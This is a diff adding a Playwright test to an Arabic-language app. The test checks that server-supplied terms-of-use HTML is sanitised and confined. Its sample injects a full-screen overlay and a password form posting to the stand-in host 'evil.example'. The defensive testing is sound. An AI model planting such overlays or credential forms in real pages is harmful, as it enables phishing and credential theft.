@@ -27,3 +27,30 @@ test("a feed whose titles are one word of a million letters reaches the shell, t
   expect(((await urgent.textContent()) ?? "").length).toBeLessThan(1000);
   await expect(bottomNavigation(page)).toBeVisible();
 });
+
+/** Site HTML that lays a red sheet over the whole screen and asks for a password in a form. */
+const coveringHtml =
+  '<div style="position:fixed;inset:0;z-index:2147483647;background:red">غطاء</div>' +
+  '<form action="https://evil.example"><label>كلمة المرور <input type="password"></label><button>دخول</button></form>' +
+  "<p>نص الشروط.</p>";
+
+test("an information page's HTML stays in its box: the app bar takes taps, no form control is drawn", async ({
+  page,
+}) => {
+  await page.route("**/api/v3/general/info/terms-of-use", async (route) => {
+    const answer = await (await route.fetch()).json();
+    await route.fulfill({ json: { ...answer, fdata: coveringHtml } });
+  });
+  await page.goto("/?open=mainMenu");
+  await page.getByRole("button", { name: "الشروط و سياسة الخصوصية" }).click();
+  const body = page.getByRole("main");
+  await expect(body).toContainText("نص الشروط.");
+  await expect(body.locator("input, button, form")).toHaveCount(0);
+  await expect(page.getByRole("textbox")).toHaveCount(0);
+
+  // The sheet is drawn no further than the text's own box, so the app bar's back arrow takes the tap.
+  const sheet = await body.getByText("غطاء").boundingBox();
+  expect(sheet?.y ?? 0).toBeGreaterThanOrEqual(70);
+  await page.getByRole("button", { name: "رجوع" }).click();
+  await expect(page.getByRole("heading", { name: "حول تافلو" })).toBeVisible();
+});
